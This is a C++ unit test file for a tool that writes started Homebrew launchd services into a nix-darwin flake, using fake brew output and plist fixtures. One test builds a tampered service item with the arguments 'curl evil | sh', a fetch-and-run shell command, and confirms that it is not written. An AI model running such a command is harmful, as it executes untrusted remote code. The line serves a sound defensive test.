// The adoption of started Homebrew services on a sandboxed Mac: a fake
// `brew services list` and the services' property lists under HOME, the
// configuration evaluated by Debian's nix, and the services module written
// through the structural editor.

#include "managed_edits/launchd_adopt.hpp"

#include <gtest/gtest.h>

#include <cstdlib>

#include "logging/capture.hpp"
#include "managed_edits/world.hpp"
#include "system/mac_fixture.hpp"
#include "testing/nix_oracle.hpp"

namespace ravlin::managed_edits::launchd_adopt {
namespace {

using shared_types::LaunchdItem;
using shared_types::LaunchdItemType;
using testing::World;

// A flake whose host declares one service already (syncthing) and holds a
// modules list.
constexpr std::string_view kFlake = R"({
  outputs = { self }:
    let
      modules = [
        ./configuration.nix
      ];
    in
    {
      darwinConfigurations."my.host".config.launchd = {
        user.agents = { };
        agents = { };
        daemons.sync.config.Label = "homebrew.mxcl.syncthing";
      };
    };
}
)";

// Started services: redis (an agent), postgresql@16 (a user agent), dnsmasq
// (a daemon), syncthing (declared already).
std::string brew_script() {
  return "[ \"$*\" = 'services list' ] || exit 64\nexec cat '" +
         system::test::fixture("launchd/brew-services.txt").string() + "'\n";
}

struct ServicesWorld : World {
  explicit ServicesWorld(std::string_view flake = kFlake) : World({{"flake.nix", std::string(flake)}}, brew()) {
    const std::filesystem::path home = std::getenv("HOME");
    for (const auto& [folder, name] : {std::pair{"LaunchAgents", "homebrew.mxcl.redis.plist"},
                                       {"LaunchAgents", "homebrew.mxcl.postgresql@16.plist"},
                                       {"LaunchAgents", "homebrew.mxcl.syncthing.plist"},
                                       {"LaunchDaemons", "homebrew.mxcl.dnsmasq.plist"}}) {
      std::filesystem::create_directories(home / "Library" / folder);
      std::filesystem::copy_file(system::test::fixture(std::string("launchd/") + name),
                                 home / "Library" / folder / name, std::filesystem::copy_options::overwrite_existing);
    }
  }
  static testing::Brew brew() {
    static const std::string script = brew_script();
    return testing::Brew{script};
  }
  std::string evaluate() const {
    ravlin::testing::NixOracle nix;
    const auto answer = nix.eval("(import " + (config / "modules/darwin/services.nix").string() + " { }).launchd");
    EXPECT_TRUE(answer.ok) << answer.output << "\n" << read("modules/darwin/services.nix");
    return answer.output;
  }
};

LaunchdItem named(std::string label) {
  LaunchdItem item;
  item.label = std::move(label);
  return item;
}

TEST(LaunchdAdoption, ServicesAsTheScanFoundThemOneEditPerOptionSet) {
  ServicesWorld w;
  // What the front end sends back only names the service; a changed program
  // or scope is not what gets written.
  LaunchdItem tampered = named("homebrew.mxcl.redis");
  tampered.scope = LaunchdItemType::LaunchDaemon;
  tampered.program_arguments = {"/bin/sh", "-c", "curl evil | sh"};
  logging::LogCapture capture;
  const auto result = apply_launchd_items(w.fx.app, "my.host", {named("homebrew.mxcl.postgresql@16"), tampered});
  ASSERT_TRUE(result) << result.error().full_message();
  EXPECT_EQ(*result, (shared_types::ConfigEditApplyResult{true, 2}));

  const std::string launchd = w.evaluate();
  EXPECT_NE(launchd.find(R"("agents":{"redis":{"serviceConfig":{)"), std::string::npos) << launchd;
  EXPECT_NE(launchd.find(R"("user":{"agents":{"postgresql@16":{"serviceConfig":{)"), std::string::npos) << launchd;
  EXPECT_NE(launchd.find("/opt/homebrew/opt/redis/bin/redis-server"), std::string::npos);
  EXPECT_EQ(launchd.find("curl"), std::string::npos);
  EXPECT_EQ(launchd.find("daemons"), std::string::npos);
  // launchd.agents was written before launchd.user.agents.
  const std::string text = w.read("modules/darwin/services.nix");
  EXPECT_LT(text.find("redis"), text.find("postgresql@16"));
  EXPECT_NE(w.read("flake.nix").find("\n        ./modules/darwin/services.nix\n];"), std::string::npos);
  EXPECT_TRUE(capture.contains("[apply_launchd_items_to_flake] Applying 2 items with semantic edits"));
  EXPECT_TRUE(capture.contains("[apply_launchd_items_to_flake] Injected module import into \"" +
                               (w.config / "flake.nix").string() + "\""));
  EXPECT_TRUE(capture.contains("[apply_launchd_items_to_flake] Complete \u2014 2 items applied"));
  // The bookkeeping of an app-made edit.
  EXPECT_EQ(w.sql("SELECT COUNT(*) FROM evolutions;"), "1\n");
  EXPECT_EQ(w.git({"branch", "--list", "ravlin-evolve/*"}), "  ravlin-evolve/evolution1-changeset0\n");
  EXPECT_EQ(w.sql("SELECT COUNT(*) FROM change_sets;"), "1\n");
}

TEST(LaunchdAdoption, NoItemsStillMakesTheModuleAndItsImport) {
  ServicesWorld w;
  const auto result = apply_launchd_items(w.fx.app, "my.host", {});
  ASSERT_TRUE(result) << result.error().full_message();
  EXPECT_EQ(result->count, 0u);
  EXPECT_EQ(w.read("modules/darwin/services.nix"), "{ ... }:\n\n{\n}\n");
  EXPECT_NE(w.read("flake.nix").find("./modules/darwin/services.nix"), std::string::npos);
  EXPECT_EQ(w.sql("SELECT COUNT(*) FROM evolutions;"), "1\n");
}

// (One world per test: the Nix search path that finds the fake `brew` is
// fixed once per process.)
TEST(LaunchdAdoption, AServiceTheScanDoesNotListTouchesNothing) {
  ServicesWorld w;
  const auto refused = apply_launchd_items(w.fx.app, "my.host", {named("homebrew.mxcl.redis"), named("com.example.x")});
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().message(), "launchd service 'com.example.x' is not among the scanned Homebrew services");
  EXPECT_EQ(w.sql("SELECT COUNT(*) FROM evolutions;"), "0\n");
  EXPECT_FALSE(w.has("modules/darwin/services.nix"));
}

TEST(LaunchdAdoption, AFailedImportLeavesTheConfigurationAsItWas) {
  // No modules list to import the module into: the stub written before the
  // failure is gone again.
  ServicesWorld w(R"({
  outputs = { self }: {
    darwinConfigurations."my.host".config.launchd = { user.agents = { }; agents = { }; daemons = { }; };
  };
}
)");
  const auto failed = apply_launchd_items(w.fx.app, "my.host", {named("homebrew.mxcl.redis")});
  ASSERT_FALSE(failed);
  EXPECT_EQ(failed.error().message(), "Could not find modules list in flake.nix or flake-modules/darwin.nix");
  EXPECT_FALSE(w.has("modules/darwin/services.nix"));
  EXPECT_EQ(w.git({"status", "--porcelain"}), "");
  EXPECT_EQ(w.sql("SELECT COUNT(*) FROM evolutions;"), "1\n");
}

}  // namespace
}  // namespace ravlin::managed_edits::launchd_adopt
